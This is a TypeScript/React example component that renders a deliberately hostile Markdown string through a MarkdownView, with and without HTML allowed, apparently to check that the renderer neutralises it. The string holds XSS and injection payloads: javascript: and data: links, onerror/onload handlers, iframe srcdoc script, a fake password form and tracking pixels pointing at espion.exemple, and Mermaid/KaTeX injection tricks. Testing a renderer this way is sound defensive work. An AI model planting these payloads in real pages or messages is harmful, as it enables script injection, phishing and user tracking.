import { MarkdownView } from "../../../markdown/MarkdownView.tsx"

/** What a mail or a web page may hold. None of it may run, reach outside or leave its place. */
const HOSTILE_TEXT = `Bonjour, voici [le devis](javascript:alert(1)) et [le plan](data:text/html,<script>alert(1)</script>).

![suivi](https://espion.exemple/pixel.png?q=secret)

<img src="https://espion.exemple/balise.png" onerror="alert(1)">
<iframe srcdoc="<script>parent.compromis = true</script>"></iframe>
<div style="position: fixed; inset: 0; background: red">Votre session a expiré</div>
<style>* { display: none }</style>
<svg onload="window.compromis = true"></svg>
<form action="https://espion.exemple"><input type="password"><button>Se connecter</button></form>

<details><summary>Le détail</summary>

Un texte **mis en forme**, H<sub>2</sub>O.

</details>

$\\rule{900em}{900em} \\href{javascript:alert(1)}{x} \\includegraphics{https://espion.exemple/formule.png}$

\`\`\`mermaid
%%{init: {"themeCSS": "* { display: none; background: url(https://espion.exemple/a) }"}}%%
flowchart LR
  A[Devis] --> B@{ img: "https://espion.exemple/image.png", label: "Plan", w: 60, h: 60 }
  click A "javascript:alert(1)"
\`\`\`
`

export function StrangersExample() {
  return (
    <div className="inner" style={{ flexDirection: "row", gap: 64 }}>
      {[false, true].map((allowHtml) => (
        <div key={String(allowHtml)} style={{ flex: 1, minWidth: 0 }}>
          <MarkdownView allowHtml={allowHtml}>{HOSTILE_TEXT}</MarkdownView>
        </div>
      ))}
    </div>
  )
}
